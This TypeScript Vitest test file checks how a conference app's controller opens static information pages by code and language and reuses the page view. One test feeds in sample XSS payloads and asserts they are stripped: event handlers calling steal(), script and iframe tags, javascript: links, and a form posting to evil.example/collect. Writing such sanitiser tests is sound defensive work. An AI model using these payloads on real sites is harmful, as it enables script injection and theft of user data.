import { beforeEach, describe, expect, it, vi } from 'vitest';
import { placeStack } from '../../test/testStack';
import type { NavigationView } from '../ui/NavigationView';
import { AppGeneralConfiguration } from '../AppGeneralConfiguration';
import { App } from '../app';
import { getStore } from '../store/stores';
import { GenericHtmlView } from '../view/shell/GenericHtmlView';
import { MainController } from './MainController';
import './shellOptions';
import './staticPageView';

let stack: NavigationView;
let logLines: string[];

beforeEach(() => {
  document.body.innerHTML = '';
  stack = placeStack();
  App.currentNavigation = stack;
  logLines = [];
  vi.spyOn(console, 'log').mockImplementation((...args: unknown[]) => void logLines.push(String(args[0])));
  vi.spyOn(console, 'error').mockImplementation(() => {});
  getStore('HtmlStaticPages').add(
    { id: 1, pageCode: 'ORGANIZERS', pageContent: '<p>Comité organizador</p>' },
    { id: 2, pageCode: 'ORGANIZERS_EN', pageContent: '<p>Organising committee</p>' },
    { id: 3, pageCode: 'hotelPage', pageContent: '<p>Hoteles cercanos</p>' },
  );
});

function dispatch(code: string): void {
  MainController.onMenuButtonDataviewItemTap(null, 0, null, null, null, null, null, code);
}

async function shownPage(): Promise<GenericHtmlView> {
  const view = stack.getActiveItem();
  expect(view).toBeInstanceOf(GenericHtmlView);
  await (view as GenericHtmlView).updateComplete;
  return view as GenericHtmlView;
}

const pageText = (view: GenericHtmlView): string => view.querySelector('[data-part="html"]')?.textContent ?? '';

describe('opening an information page by its code', () => {
  it.each([
    ['Organizers', 'ES', 'Comité organizador', 'ORGANIZERS'],
    ['Organizers', 'EN', 'Organising committee', 'ORGANIZERS'],
    ['Hotels', 'ES', 'Hoteles cercanos', 'HOTELS'],
    ['Hotels', 'EN', 'More information will soon be available', 'HOTELS'],
  ])('%s in %s shows %j on the current stack and logs it', async (code, language, text, label) => {
    AppGeneralConfiguration.language = language;
    dispatch(code);
    expect(pageText(await shownPage())).toBe(text);
    expect(logLines).toContain(`logAction: GENERICHTMLVIEW_TAPPED, id: 0, description: ${label}, from:  `);
  });

  it('is an operation of MainController, which reuses the one page view and lets the code decide over given HTML', async () => {
    dispatch('Organizers');
    const first = await shownPage();
    stack.pop();
    first.setPageContent('<p>Contenido privado</p>');
    MainController.showGenericHtmlViewWithContent('hotelPage', 'HOTELS');
    const again = await shownPage();
    expect(again).toBe(first);
    expect(App.GenericHtmlView).toBe(first);
    expect(pageText(again)).toBe('Hoteles cercanos');
    expect(MainController.getHtmlStaticPageContentByPageCode('hotelPage')).toBe('<p>Hoteles cercanos</p>');
  });

  it("leaves a page view standing in another tab's stack whole and builds one for the current tab", async () => {
    const favourites = placeStack(document.createElement('div'), 'FavsListNavigation');
    App.currentNavigation = favourites;
    dispatch('Organizers');
    const kept = favourites.getActiveItem() as GenericHtmlView;
    App.currentNavigation = stack;
    dispatch('Hotels');
    const page = await shownPage();
    expect(page).not.toBe(kept);
    expect(favourites.getActiveItem()).toBe(kept);
    expect(pageText(kept)).toBe('Comité organizador');
    expect(pageText(page)).toBe('Hoteles cercanos');
  });

  it('shows the text of a page that carries scripts, handlers, frames or forms, and keeps none of them', async () => {
    getStore('HtmlStaticPages').add({
      id: 9,
      pageCode: 'ORGANIZERS_FR',
      pageContent:
        '<h3 onmouseover="steal()">Comité</h3><script>steal()</script><img src="x.png" alt="logo" onerror="steal()">' +
        '<svg onload="steal()"><circle r="2"></circle></svg><iframe src="https://evil.example"></iframe>' +
        '<form action="https://evil.example/collect" method="post"><input name="email"><button formaction="https://evil.example">Enviar</button></form>' +
        '<a href="javascript:steal()">enlace</a><a href="https://ok.example" target="_blank">sitio</a>' +
        '<object data="evil.swf"></object><meta http-equiv="refresh" content="0;url=https://evil.example"><p style="color:red">Fin</p>',
    });
    AppGeneralConfiguration.language = 'FR';
    dispatch('Organizers');
    const content = (await shownPage()).querySelector<HTMLElement>('[data-part="html"]')!;

    expect(content.textContent).toContain('Comité');
    expect(content.textContent).toContain('Fin');
    expect(content.querySelectorAll('script, iframe, form, object, meta, embed')).toHaveLength(0);
    const attributes = [...content.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${a.name}=${a.value}`));
    expect(attributes.filter((a) => /^on/i.test(a) || /javascript:/i.test(a) || /^formaction/i.test(a))).toEqual([]);
    expect(content.querySelector('a[href="https://ok.example"]')?.textContent).toBe('sitio');
  });
});
